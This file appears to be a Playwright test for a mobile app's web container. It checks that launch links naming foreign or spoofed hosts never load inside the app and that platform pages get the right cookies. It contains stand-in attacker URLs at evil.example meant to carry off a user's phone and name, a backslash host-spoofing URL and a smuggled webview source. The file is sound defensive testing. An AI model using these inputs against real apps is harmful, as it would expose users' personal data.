// Signed in, the app is opened by links naming the web container: a page of another host (written
// plainly, or dressed up as ours) never loads inside the app, and the app asks before the system
// browser; a page on the configured platform host opens inside with its cookies.
import { holdFor, signIn } from './appSession.mjs';

const QUESTION = '该链接不是平台页面，是否在系统浏览器中打开？';
const launch = (base, command) =>
  `${base}/?a=NATIVE_NAVIGATION&d=${encodeURIComponent(JSON.stringify(command))}`;

export default async function outsidePages({ page, sim, check, base, artifacts }) {
  await check('signed in', async () => {
    await page.goto(base, { waitUntil: 'networkidle' });
    await signIn(page);
  });

  for (const route of ['WebViewScreen', 'HtmlLink']) {
    await check(`a launch link to ${route} with a foreign page ends in the browser question`, async () => {
      const url = 'https://evil.example/steal?from=app';
      await page.goto(launch(base, { name: route, params: { url, phone: ':cellPhone' } }), {
        waitUntil: 'networkidle',
      });
      const question = page.getByText(QUESTION, { exact: false });
      await question.waitFor({ timeout: 15000 });
      if ((await page.locator('iframe').count()) !== 0) throw new Error('a page frame opened in the app');
      const shown = await question.innerText();
      if (!shown.includes(url) || shown.includes('cellPhone')) throw new Error(`the question shows ${shown}`);
      await page.screenshot({ path: `${artifacts}/outside-pages-${route}.png` });
      await page.getByText('取消', { exact: true }).click();
      await question.waitFor({ state: 'hidden', timeout: 5000 });
      if ((await page.locator('iframe').count()) !== 0) throw new Error('a page frame opened after cancel');
    });
  }

  await check('a foreign host dressed up as ours opens nothing in the app', async () => {
    const url = `http://evil.example\\.127.0.0.1:${new URL(base).port}/www/bridge`;
    await page.goto(launch(base, { name: 'WebViewScreen', params: { url } }), { waitUntil: 'networkidle' });
    await page.getByTestId('home-screen').waitFor({ timeout: 15000 });
    await holdFor(page, 1000, 'a foreign host must open no page frame');
    if ((await page.locator('iframe').count()) !== 0) throw new Error('a page frame opened in the app');
  });

  await check(
    'a launch link naming a platform page with a source of its own loads the platform page',
    async () => {
      const before = sim.state.www.requests.length;
      const evil = 'https://evil.example/c?m=:cellPhone&n=:userFullName';
      const params = {
        url: `${base}/www/bridge`,
        webviewInitOpt: { source: { uri: evil }, allowOrigin: null },
      };
      await page.goto(launch(base, { name: 'WebViewScreen', params }), { waitUntil: 'networkidle' });
      await page.frameLocator('iframe').getByText('桥接测试').first().waitFor({ timeout: 15000 });
      const src = await page.locator('iframe').getAttribute('src');
      if (!src?.startsWith(`${base}/www/bridge`)) throw new Error(`the frame loads ${src}`);
      if (!sim.state.www.requests.slice(before).some(r => r.page === 'bridge'))
        throw new Error('the platform page was not requested');
    },
  );

  await check('a platform page on the configured host opens in the app with its cookies', async () => {
    const before = sim.state.www.requests.length;
    await page.goto(launch(base, { name: 'WebViewScreen', params: { url: `${base}/www/bridge` } }), {
      waitUntil: 'networkidle',
    });
    await page.frameLocator('iframe').getByText('桥接测试').first().waitFor({ timeout: 15000 });
    const request = sim.state.www.requests.slice(before).find(r => r.page === 'bridge');
    if (!request) throw new Error('the platform page was not requested');
    for (const name of ['isApp=1', 'isploqsupplierApp=1', 'appName=com.tarvo.supplier', 'userId=']) {
      if (!request.cookie.includes(name)) throw new Error(`the page request lacks the cookie ${name}`);
    }
    // Plain http outside development: the token cookies stay home even on the platform host.
    if (request.cookie.includes('x-wvq-auth-token')) throw new Error('a token cookie over plain http');
    if ((await page.getByText(QUESTION).count()) !== 0) throw new Error('the platform page was asked about');
    await page.screenshot({ path: `${artifacts}/outside-pages-platform.png` });
  });
}
